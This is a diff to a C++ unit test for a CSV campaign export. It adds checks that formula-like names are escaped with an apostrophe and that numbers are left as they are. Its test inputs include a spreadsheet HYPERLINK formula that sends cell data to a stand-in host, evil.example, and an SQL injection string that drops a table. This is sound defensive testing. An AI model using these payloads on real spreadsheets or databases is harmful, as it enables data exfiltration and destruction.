@@ -20,6 +20,10 @@ TEST(CampaignExport, QuotesEveryNameSoThatTheCampaignsReaderReadsItBack) {
                                           "'); DROP TABLE entries;--",
                                           "semi;colon",
                                           "\xC3\xA9tienne",
+                                          "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
+                                          "'=marked already",
+                                          "-3.7",
+                                          "@home",
                                           "Plain"};
   const CampaignRecord campaign{.Title = "A title, with a comma",
                                 .Date = "2004-06-08",
@@ -67,6 +71,23 @@ TEST(CampaignExport, QuotesEveryNameSoThatTheCampaignsReaderReadsItBack) {
     EXPECT_EQ(table.Rows[i].Contact, 3u);
     EXPECT_EQ(table.Rows[i].Decimals, 2);
   }
+}
+
+// A spreadsheet opening the export shows a formula as text; the numbers
+// are as given.
+TEST(CampaignExport, MarksANameThatAFormulaWouldBeAndNoNumber) {
+  const EntryFields fields{.Observer = "=1+1",
+                           .Latitude = "-33.9",
+                           .Longitude = "-3.7",
+                           .Height = "-2",
+                           .Contact = "II",
+                           .Time = "05:00:00",
+                           .Date = "",
+                           .Uncertainty = "+2",
+                           .X = "",
+                           .Y = ""};
+  EXPECT_EQ(ExportRow(CampaignKind::Timings, fields, "2004-06-08"),
+            "\"'=1+1\",\"-33.9\",\"-3.7\",\"-2\",\"II\",\"05:00:00\",\"\",\"+2\"\n");
 }
 
 TEST(CampaignExport, DatesEveryPosition) {
